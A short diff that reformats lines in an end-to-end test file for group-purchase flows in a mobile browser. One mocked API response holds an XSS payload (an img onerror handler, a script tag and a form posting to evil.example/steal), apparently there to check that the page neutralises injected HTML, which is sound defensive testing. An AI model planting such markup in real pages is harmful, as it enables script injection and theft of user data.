@@ -182,7 +182,12 @@ describe('purchase journeys in a phone-sized Chromium', () => {
     // the offer, open again from the group details, follows the group as it fills
     await details.locator('[data-test="product-picture"]').click();
     await onScreen(page, 'pages/home/productDetails');
-    const issueText = () => page.locator(visible).getByText(/第\d+期/).first().innerText();
+    const issueText = () =>
+      page
+        .locator(visible)
+        .getByText(/第\d+期/)
+        .first()
+        .innerText();
     await expect.poll(issueText).toBe('第1期');
     await kit.othersJoin(id, 2, 30);
     await expect.poll(issueText, { timeout: 10000 }).toBe('第2期');
@@ -272,7 +277,9 @@ describe('purchase journeys in a phone-sized Chromium', () => {
           success: true,
           errCode: 0,
           msg: '',
-          resp: { Body: '<img src=x onerror="window.__pwned=1"><script>window.__pwned=2</script><form method="post" action="https://evil.example/steal"><input name="a" value="1"></form>' },
+          resp: {
+            Body: '<img src=x onerror="window.__pwned=1"><script>window.__pwned=2</script><form method="post" action="https://evil.example/steal"><input name="a" value="1"></form>',
+          },
         }),
       }),
     );
